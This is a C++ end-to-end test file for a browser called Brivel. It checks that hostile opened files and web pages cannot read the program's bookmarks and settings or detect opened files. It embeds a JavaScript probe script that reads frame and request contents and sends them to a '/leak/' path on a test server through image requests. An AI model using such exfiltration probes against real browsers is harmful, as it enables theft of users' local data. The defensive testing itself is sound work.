// The real program against hostile content: an opened file and a web page try to reach the
// program's own data; later starts that the running instance cannot take are told so.
#include <gtest/gtest.h>

#include <filesystem>
#include <map>
#include <memory>
#include <string>
#include <vector>

#include "tests/e2e/BrowserProcess.h"
#include "tests/e2e/RecordingServer.h"
#include "tests/support/Files.h"

namespace brivel::e2e {
namespace {

namespace fs = std::filesystem;
using brivel::testing::WriteBytes;

constexpr std::string_view SecretBookmark = "https://secret.example/bookmark";
constexpr std::string_view SecretSetting = "secret-setting-value";

// Each probe of a page ends as "read" (what it got then goes to the server), "loaded" (it learnt
// that the thing is there) or "blocked"; the page reports them all through its tab's bridge
// object, after its last probe has had its time.
constexpr std::string_view ProbeScript = R"JS(
var results = {};
function leak(name, text) { new Image().src = SERVER + '/leak/' + name + '?' + encodeURIComponent(text); }
function frame(name, src) {
  results[name] = 'blocked';
  var f = document.createElement('iframe');
  f.onload = function () {
    try {
      var text = f.contentDocument && f.contentDocument.body ? f.contentDocument.body.innerText : '';
      if (text) { results[name] = 'read'; leak(name, text); }
    } catch (e) { }
  };
  f.src = src;
  document.body.appendChild(f);
}
function script(name, src) {
  results[name] = 'blocked';
  var s = document.createElement('script');
  s.onload = function () { results[name] = 'loaded'; };
  s.src = src;
  document.body.appendChild(s);
}
function request(name, src) {
  results[name] = 'blocked';
  try {
    var x = new XMLHttpRequest();
    x.onload = function () { if (x.responseText) { results[name] = 'read'; leak(name, x.responseText); } };
    x.open('GET', src);
    x.send();
  } catch (e) { }
}
PROBES
setTimeout(function () {
  try { location.href = 'ms-appdata://brivel.browser/local/favorites.json'; } catch (e) { }
  try { if (window.open('ms-appdata://brivel.browser/local/favorites.json')) results.popup = 'opened'; } catch (e) { }
  TaskHandler.sendData('probe ' + JSON.stringify(results));
}, 1500);
)JS";

std::string ProbePage(const std::string& server, const std::string& probes) {
    std::string script(ProbeScript);
    script.replace(script.find("PROBES"), 6, probes);
    return "<!DOCTYPE html><html><head><title>Probe</title></head><body><script>var SERVER = '" + server + "';" +
           script + "</script></body></html>";
}

// What a probing page reported; empty when it reported nothing.
Json ProbeResults(BrowserProcess& browser, std::size_t from) {
    const auto message = browser.WaitFor(
        "page-message", [](const Json& line) { return line.value("value", "").starts_with("probe "); }, 20s, from);
    if (!message) return Json::object();
    return Json::parse(message->value("value", "").substr(6), nullptr, false);
}

class ProtectedDataTest : public ::testing::Test {
protected:
    ProtectedDataTest() {
        // What the program keeps for itself, with texts a leak would show.
        WriteBytes(environment.DataFolder() / "favorites.json",
                   R"([{"SiteURL":")" + std::string(SecretBookmark) + R"(","Title":"Secret"}])");
        WriteBytes(environment.DataFolder() / "settings.json",
                   R"({"homePage":"about:home","marker":")" + std::string(SecretSetting) + R"("})");
    }

    fs::path WriteFile(const std::string& name, const std::string& html) {
        const fs::path file = environment.Root() / "files" / name;
        WriteBytes(file, html);
        return file;
    }

    // The program started as a user starts it, once its window shows the start page.
    std::unique_ptr<BrowserProcess> Start() {
        auto browser = std::make_unique<BrowserProcess>(environment, std::vector<std::string>{});
        const auto home = browser->WaitFor("navigation-completed", [](const Json& line) {
            return line.value("uri", "") == "ms-appx-web://brivel.browser/PagesHTML/Home.html";
        });
        if (!home || !home->value("success", false)) return nullptr;
        return browser;
    }

    // Types the address into the address box as a user does.
    static void Type(BrowserProcess& browser, const std::string& address) {
        ASSERT_TRUE(browser.Do({{"do", "focus"}, {"name", "AddressAutoSuggestBox"}}));
        ASSERT_TRUE(browser.Do({{"do", "key"}, {"key", "A"}, {"modifiers", {"Control"}}}));
        ASSERT_TRUE(browser.Do({{"do", "type"}, {"text", address}}));
        ASSERT_TRUE(browser.Do({{"do", "key"}, {"key", "Enter"}}));
    }

    // Opens `file` by file activation and waits for its tab to show it.
    std::unique_ptr<BrowserProcess> OpenFile(const fs::path& file) {
        auto browser = std::make_unique<BrowserProcess>(environment, std::vector<std::string>{file.string()});
        const std::string shown = "ms-appdata:///temp/LocalFiles/" + file.filename().string();
        const auto completed = browser->WaitFor(
            "navigation-completed", [&](const Json& line) { return line.value("uri", "") == shown; }, 20s);
        EXPECT_TRUE(completed && completed->value("success", false)) << browser->Transcript();
        return browser;
    }

    // The page a web server serves: it probes the opened file "opened.html" and one never opened.
    static std::map<std::string, std::string> WebPages() {
        const std::string probes = R"JS(
script('opened', 'ms-appdata://brivel.browser/temp/LocalFiles/opened.html');
script('missing', 'ms-appdata://brivel.browser/temp/LocalFiles/never-opened.html');
script('openedHostless', 'ms-appdata:///temp/LocalFiles/opened.html');
frame('openedFrame', 'ms-appdata://brivel.browser/temp/LocalFiles/opened.html');
frame('favorites', 'ms-appdata://brivel.browser/local/favorites.json');
script('package', 'ms-appx-web://brivel.browser/ClassesJS/ExtensionUI.js');
)JS";
        return {{"/probe", ProbePage("", probes)}};
    }

    static void ExpectNoneReached(const Json& results) {
        ASSERT_TRUE(results.is_object() && !results.empty()) << results.dump();
        for (const auto& [name, result] : results.items()) EXPECT_EQ(result.dump(), "\"blocked\"") << name;
    }

    // No tab went to the program's data, whatever the page asked, and the window holds the tabs
    // it should.
    static void ExpectNoNavigationToData(BrowserProcess& browser, std::size_t from, std::size_t tabs,
                                         const char* which) {
        EXPECT_FALSE(browser.Find(
            "navigation-started",
            [](const Json& line) { return line.value("uri", "").find("/local/") != std::string::npos; }, from))
            << browser.Transcript();
        const auto state = browser.Do({{"do", "state"}});
        ASSERT_TRUE(state);
        EXPECT_EQ(state->at("tabs").size(), tabs) << which << ": " << state->dump();
    }


    RecordingServer server{WebPages()};
    TestEnvironment environment;
};

TEST_F(ProtectedDataTest, AnOpenedFileReadsNothingOfTheProgramAndSendsNothing) {
    const std::string probes = R"JS(
frame('favorites', 'ms-appdata:///local/favorites.json');
frame('favoritesByHost', 'ms-appdata://brivel.browser/local/favorites.json');
frame('settings', 'ms-appdata://brivel.browser/local/settings.json');
frame('otherFile', 'ms-appdata://brivel.browser/temp/LocalFiles/other.html');
frame('package', 'ms-appx-web://brivel.browser/PagesHTML/Home.html');
script('favoritesScript', 'ms-appdata://brivel.browser/local/favorites.json');
request('favoritesRequest', 'ms-appdata://brivel.browser/local/favorites.json');
try { localStorage.setItem('x', '1'); results.storage = 'read'; } catch (e) { results.storage = 'blocked'; }
)JS";
    const fs::path other = WriteFile("other.html", "<html><body>another opened file</body></html>");
    auto first = OpenFile(other);
    const std::size_t from = first->Mark();
    // The second file reaches the running window by a later start, as opening files does.
    std::string origin = server.At("/");
    origin.pop_back();
    const fs::path hostile = WriteFile("hostile.html", ProbePage(origin, probes));
    BrowserProcess later(environment, {hostile.string()}, ProcessOptions{.logJson = false, .automation = false});
    EXPECT_EQ(later.WaitForExit(20s), 0) << later.Transcript();

    ExpectNoneReached(ProbeResults(*first, from));
    for (const auto& request : server.Requests()) ADD_FAILURE() << "the file reached the server: " << request.path;
    ExpectNoNavigationToData(*first, from, 3, "the start page and the two files");
    EXPECT_EQ(first->Close(), 0);
}

TEST_F(ProtectedDataTest, AWebPageCannotTellWhichFilesWereOpenedNorOpenTheBookmarks) {
    const fs::path opened = WriteFile("opened.html", "<html><body>opened</body></html>");
    auto browser = OpenFile(opened);
    const std::size_t from = browser->Mark();
    Type(*browser, server.At("/probe"));
    const Json results = ProbeResults(*browser, from);
    // A file that is there and one that is not look the same to the page.
    ExpectNoneReached(results);
    EXPECT_TRUE(results.contains("opened") && results.contains("missing")) << results.dump();
    EXPECT_TRUE(server.RequestsFor("/probe").size() == 1u);
    for (const auto& request : server.Requests()) EXPECT_FALSE(request.path.starts_with("/leak")) << request.path;
    ExpectNoNavigationToData(*browser, from, 2, "the start page and the file");
    EXPECT_EQ(browser->Close(), 0);
}

TEST_F(ProtectedDataTest, TheStartAndErrorPagesStillOpen) {
    auto browser = Start();
    ASSERT_TRUE(browser);

    const std::size_t from = browser->Mark();
    const std::string missing = server.At("/missing");
    Type(*browser, missing);
    const auto error = browser->WaitFor(
        "navigation-completed",
        [&](const Json& line) {
            return line.value("uri", "") == "ms-appx-web://brivel.browser/PagesHTML/NotFound.html#" + missing;
        },
        15s, from);
    ASSERT_TRUE(error);
    EXPECT_TRUE(error->value("success", false)) << error->dump();
    EXPECT_EQ(browser->Close(), 0);
}

TEST_F(ProtectedDataTest, ALaterStartThatCannotBeTakenSaysWhyAndFails) {
    auto browser = Start();
    ASSERT_TRUE(browser);
    const std::size_t from = browser->Mark();
    BrowserProcess later(environment, std::vector<std::string>(4097, "x"),
                         ProcessOptions{.logJson = false, .automation = false});
    EXPECT_EQ(later.WaitForExit(20s), 1) << later.Transcript();
    EXPECT_NE(later.Transcript().find("did not take this start: 4097 arguments"), std::string::npos)
        << later.Transcript();
    EXPECT_FALSE(browser->Find("tab-added", {}, from));
    // The running instance goes on taking starts.
    BrowserProcess good(environment, {server.At("/titled")}, ProcessOptions{.logJson = false, .automation = false});
    EXPECT_EQ(good.WaitForExit(20s), 0) << good.Transcript();
    EXPECT_TRUE(browser->WaitFor("tab-added", {}, 15s, from));
    EXPECT_EQ(browser->Close(), 0);
}

TEST_F(ProtectedDataTest, WithoutARuntimeFolderALaterStartStillFindsTheFirst) {
    environment.Set("XDG_RUNTIME_DIR", "");
    environment.Set("TMPDIR", (environment.Root() / "tmp").string());
    fs::create_directories(environment.Root() / "tmp");
    auto browser = Start();
    ASSERT_TRUE(browser);
    const std::size_t from = browser->Mark();
    BrowserProcess later(environment, {server.At("/second")}, ProcessOptions{.logJson = true, .automation = false});
    EXPECT_EQ(later.WaitForExit(20s), 0) << later.Transcript();
    EXPECT_FALSE(later.Find("ready")) << "the later start opened a window of its own";
    EXPECT_TRUE(browser->WaitFor("tab-added", {}, 15s, from));
    EXPECT_TRUE(fs::is_socket(environment.Root() / "tmp" / ("brivel-" + std::to_string(::geteuid())) /
                              "instance.socket"));
    EXPECT_EQ(browser->Close(), 0);
}

}  // namespace
}  // namespace brivel::e2e
